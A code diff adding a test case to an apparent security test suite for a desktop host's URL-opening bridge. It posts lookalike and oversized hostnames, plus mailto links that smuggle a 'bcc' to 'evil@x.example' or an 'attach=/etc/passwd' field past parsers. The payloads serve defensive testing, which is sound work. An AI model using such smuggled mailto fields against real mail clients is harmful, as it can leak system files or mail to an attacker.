@@ -228,6 +228,26 @@ export const ATTACKS: readonly Attack[] = [
     expect: launchedOnly(),
   },
   {
+    name: 'open commands whose host or mail fields a browser or a mail client reads otherwise, a 2 MiB host of distinct ideographs among them',
+    kind: 'attack',
+    quick: true,
+    page: script(`
+      const ideographs = Array.from({ length: 20000 }, (_, k) => String.fromCharCode(0x4e00 + k)).join('');
+      const twoMiB = ideographs.repeat(105).slice(0, 2 * 1024 * 1024 - 'open:https:///'.length);
+      for (const url of [
+        'https://abc\\u0627.com/',
+        'https://shop\\u05d0.example/',
+        'https://a\\u200db.example/',
+        'https://' + ideographs + '/',
+        'https://' + twoMiB + '/',
+        'mailto:a@b.example?subject=x#&bcc=evil@x.example',
+        'mailto:a@b.example?subject=x%26attach=/etc/passwd',
+        'mailto:a@b.example%3Fattach=/etc/passwd',
+        'mailto:a@b.example?subject=x;attach=/etc/passwd',
+      ]) VeltrosanHost.postMessage('open:' + url);`),
+    expect: launchedOnly(),
+  },
+  {
     name: 'a blob: document in the main frame',
     kind: 'attack',
     page: script(`location.href = URL.createObjectURL(new Blob(['<script>VeltrosanHost.postMessage("open:https://example.test/from-blob")<\\/script>'], { type: 'text/html' }));
